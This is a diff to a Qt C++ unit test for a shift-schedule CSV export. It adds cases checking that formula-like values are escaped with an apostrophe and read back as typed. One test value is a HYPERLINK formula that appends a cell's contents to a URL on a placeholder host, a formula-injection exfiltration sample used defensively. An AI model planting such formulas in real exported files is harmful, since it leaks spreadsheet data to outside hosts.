@@ -106,17 +106,35 @@ private slots:
     void gravadaELidaIgual_data() {
         QTest::addColumn<bool>("deTurnos");
         QTest::addColumn<QString>("linhaDoRelatorio"); // one more line, "" for none
-        QTest::newRow("turnos") << true << QString();
-        QTest::newRow("sequenciada") << false << QString();
+        QTest::addColumn<bool>("formulas"); // names a spreadsheet would take for formulas
+        QTest::newRow("turnos") << true << QString() << false;
+        QTest::newRow("sequenciada") << false << QString() << false;
         QTest::newRow("aspas, ; e quebras de linha no relatório")
-            << true << QStringLiteral("\"a\";b\r\nc\rd\ne \"\"f\"\"; ;");
+            << true << QStringLiteral("\"a\";b\r\nc\rd\ne \"\"f\"\"; ;") << false;
+        QTest::newRow("nomes que parecem fórmulas")
+            << true << QStringLiteral("-linha que começa com sinal") << true;
     }
     void gravadaELidaIgual() {
         QFETCH(bool, deTurnos);
         QFETCH(QString, linhaDoRelatorio);
+        QFETCH(bool, formulas);
         EscalaConfirmada e = deTurnos ? EscalaDeTurnos() : EscalaSequenciada();
         if (!linhaDoRelatorio.isEmpty()) e.relatorio << linhaDoRelatorio << QStringLiteral("X");
+        if (formulas) {
+            e.nomeServico = QStringLiteral("=1+1");
+            e.tipo = QStringLiteral("+12 x 36");
+            e.escala[3][1] = QStringLiteral("=HYPERLINK(\"http://x/?\"&A1)");
+            e.escala[4][1] = QStringLiteral("'@SOMA(A1)"); // typed with its own apostrophe
+        }
         const QByteArray texto = TextoDoHistorico(e);
+        if (formulas) {
+            // A spreadsheet opening the file sees texts, and the reader gives them back as typed.
+            QVERIFY(texto.contains("\r\nServiço;3;'=1+1\r\n"));
+            QVERIFY(texto.contains("\r\nTipo;'+12 x 36\r\n"));
+            QVERIFY(texto.contains(";\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\";"));
+            QVERIFY(texto.contains(";''@SOMA(A1);"));
+            QVERIFY(texto.contains("\r\n'-linha que começa com sinal\r\n"));
+        }
         QVERIFY(texto.startsWith("\xEF\xBB\xBFVelmora - histórico de escala\r\n"));
         const EscalaConfirmada lida = LerHistorico(texto, QStringLiteral("x.csv"));
         QCOMPARE(lida.servico, e.servico);
